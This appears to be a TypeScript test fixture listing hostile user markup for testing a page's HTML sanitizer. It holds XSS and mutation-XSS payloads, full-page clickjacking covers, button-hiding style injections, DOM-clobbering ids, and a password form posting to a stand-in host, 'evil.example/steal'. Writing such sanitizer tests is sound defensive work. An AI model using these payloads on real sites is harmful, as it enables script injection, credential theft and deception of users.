// Hostile user markup, shared by every page that shows what users wrote: known script-injection and
// mutation vectors, and markup that acts for the reader without script (covers, page-wide styles,
// links to the app's own pages and schemes, forms, remote loads, the CSS framework's data
// attributes, ids and names that stand for page globals and elements).

/** A picture a value names, which the page may load. */
export const NAMED_PICTURE = 'https://pics.example/named.png';
/** Where nothing may be loaded from. */
export const EVIL = 'https://evil.example';
const PNG = 'data:image/png;base64,AAAA';
const COVER = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;opacity:.01';

/**
 * [name, markup, how its script runs when inserted raw: by itself, on a tap of #xl or #xb, or not
 * in this web view or not by script]. `run` is a bridge call that shows that script ran.
 */
export function hostileValues(run: string): [string, string, 'auto' | 'tap' | false][] {
  return [
    // Script
    ['script element', `<script>${run}</script>`, false],
    ['img onerror', `<img src="${PNG}" onerror="${run}">`, 'auto'],
    ['img onerror, unquoted', `<img src=${PNG} onerror=${run}>`, 'auto'],
    ['svg onload', `<svg onload="${run}"></svg>`, false],
    ['details ontoggle', `<details open ontoggle="${run}"><summary>x</summary></details>`, 'auto'],
    ['input autofocus onfocus', `<input autofocus onfocus="${run}">`, 'auto'],
    ['body onload', `<body onload="${run}">`, false],
    ['iframe javascript: source', `<iframe src="javascript:parent.${run}"></iframe>`, 'auto'],
    ['iframe srcdoc', `<iframe srcdoc="<script>parent.${run}</script>"></iframe>`, 'auto'],
    ['object javascript: data', `<object data="javascript:parent.${run}"></object>`, false],
    ['embed javascript: source', `<embed src="javascript:parent.${run}">`, false],
    ['link javascript:', `<a id="xl" href="javascript:${run}">link</a>`, 'tap'],
    ['link JaVaScRiPt: with blanks', `<a id="xl" href=" &#10;JaVaScRiPt:${run}">link</a>`, 'tap'],
    ['link entity-encoded scheme', `<a id="xl" href="&#106;avascript:${run}">link</a>`, 'tap'],
    ['link with a tab in the scheme', `<a id="xl" href="jav&#x09;ascript:${run}">link</a>`, 'tap'],
    ['form action', `<form action="javascript:${run}"><button id="xb">go</button></form>`, 'tap'],
    ['button formaction', `<form><button id="xb" formaction="javascript:${run}">go</button></form>`, 'tap'],
    ['svg link', `<svg><a id="xl" href="javascript:${run}"><text x="10" y="20">svg</text></a></svg>`, 'tap'],
    ['svg animate to a script address', `<svg><a><animate attributeName="href" values="javascript:${run}"/><text x="10" y="20">anim</text></a></svg>`, false],
    ['math link', `<math><mi xlink:href="javascript:${run}" href="javascript:${run}">x</mi></math>`, false],
    ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${run}">`, false],
    ['mXSS through noscript', `<noscript><p title="</noscript><img src=${PNG} onerror=${run}>"></noscript>`, false],
    ['mXSS through math and style', `<math><mtext><table><mglyph><style><img src=${PNG} onerror=${run}>`, false],
    ['mXSS through nested forms', `<form><math><mtext></form><form><mglyph><style></math><img src=${PNG} onerror=${run}>`, false],
    ['mXSS through svg and style', `<svg></p><style><a id="</style><img src=${PNG} onerror=${run}>">`, false],
    ['mXSS through noembed', `<noembed><img title="</noembed><img src=${PNG} onerror=${run}>"></noembed>`, false],
    ['mXSS through textarea', `<textarea><img title="</textarea><img src=${PNG} onerror=${run}>"></textarea>`, false],
    ['svg foreignObject', `<svg><foreignObject><img src=${PNG} onerror=${run}></foreignObject></svg>`, false],
    ['template content', `<template><img src=${PNG} onerror=${run}></template>`, false],
    ['attribute break-out', `"><img src=${PNG} onerror=${run}>`, 'auto'],
    ['closing the template around it', `</span></div><img src=${PNG} onerror=${run}>`, 'auto'],
    ['video source onerror', `<video><source src="missing.mp4" onerror="${run}"></video>`, 'auto'],
    ['style element', `<style>@import "javascript:${run}";</style>`, false],
    // Page-wide styles that move, restyle or hide the page's buttons
    ['style element after text', `x<style>.qa-answer:has(.btnAccept) .btnAccept, .btnThumbFlag { ${COVER} } .btnComplain, .ql-editor { display: none } .btnCommentFlag { color: red }</style>`, false],
    ['style element in svg', `<svg><style>.btnComplain, .btnThumbFlag, .ql-editor { display: none }</style></svg>`, false],
    // Covers
    ['full-page link to a page of the app', `<a href="../v2/mock_intro.html?title=x" style="${COVER}">.</a>`, false],
    ['full-page link to the error page', `<a href="../msite/error.html" style="${COVER}">.</a>`, false],
    ['link to a scheme of the host', '<a href="xq://start-mock">开始</a><a href="xq-mobile://reload">重试</a>', false],
    ['page class spelt by a character reference', `<span class="&#98;tnAccept" qaAnswerId="666" style="${COVER}">x</span>`, false],
    ['page classes spelt by hex and mixed-case references', `<span class="&#x62;tnThumbFlag">a</span><b class="&#X62;tnCommentFlag">b</b><i class="&#98;&#116;&#110;Complain">c</i>`, false],
    ['style cover', `<div style="${COVER}">cover</div>`, false],
    ['style cover spelt by references and mixed case', `<div STYLE="POSITION:&#102;ixed;Top:0;left:0;Width:100vw;HEIGHT:100vh;z-index:2147483647">cover</div>`, false],
    ['framework cover classes', '<div class="position-fixed top-0 start-0 w-100 h-100 bg-white" style="z-index:2000">cover</div>', false],
    ['stretched link', '<a class="stretched-link" href="https://ok.example/">s</a>', false],
    ['open dialog', '<dialog open style="position:fixed;inset:0;width:100vw;height:100vh;max-width:none;max-height:none;z-index:9999">d</dialog>', false],
    ['popover', '<div popover id="pp" style="inset:0;width:100vw;height:100vh">p</div><button id="xb" popovertarget="pp">open</button>', false],
    ['negative margins', '<div style="margin:-2000px 0 0 -2000px;width:6000px;height:6000px;background:red">m</div>', false],
    // Forms
    ['password form', `<form action="${EVIL}/steal" method="post"><input type="password" name="pw"><button>登录</button></form>`, false],
    ['form fields without a form', '<input type="text" value="x"><textarea>t</textarea><select><option>o</option></select>', false],
    // Remote loads that are not the pictures the value names
    ['import in a style element', `<style>@import "${EVIL}/i.css";</style>`, false],
    ['video, audio and poster', `<video poster="${EVIL}/poster.png" src="${EVIL}/v.mp4" autoplay></video><audio src="${EVIL}/a.mp3" autoplay></audio>`, false],
    ['picture input', `<input type="image" src="${EVIL}/in.png">`, false],
    ['url() in a style attribute', `<span style="background:url(${EVIL}/bg.png)">bg</span><span style="background:u\\72l(${EVIL}/esc.png)">e</span><span style="background-image:&#117;rl(${EVIL}/ref.png)">r</span>`, false],
    ['image-set and cursor', `<span style="background-image:image-set('${EVIL}/set.png' 1x);cursor:url(${EVIL}/c.png),auto">s</span>`, false],
    ['svg references', `<svg><rect width="9" height="9" fill="url(${EVIL}/f.svg#p)" mask="url(${EVIL}/m.svg#m)"/><use href="${EVIL}/u.svg#x"/><filter><feImage href="${EVIL}/fe.png"/></filter></svg>`, false],
    ['link element, picture list, background and ping', `<link rel="stylesheet" href="${EVIL}/l.css"><img src="${NAMED_PICTURE}" srcset="${EVIL}/s.png 2x"><table background="${EVIL}/t.png"><tr><td>t</td></tr></table><a ping="${EVIL}/ping" href="https://ok.example/">p</a>`, false],
    // The framework's data attributes, ids and names
    ['framework data attributes', '<button id="xb" data-bs-dismiss="alert" data-bs-target="#answerDiv">x</button><a data-bs-toggle="collapse" data-bs-target="#collapseExample" href="#collapseExample">t</a>', false],
    ['ids of page globals and elements', '<img id="jQuery" src="https://pics.example/named.png"><div id="collapseExample">假</div><div id="answerDiv">假</div><span id="qaContent">假</span><ul id="100"><li>假</li></ul>', false],
    ['names of document members', '<img name="querySelectorAll"><img name="getElementById"><form name="body"></form><a id="editor" name="editor">e</a>', false],
  ];
}
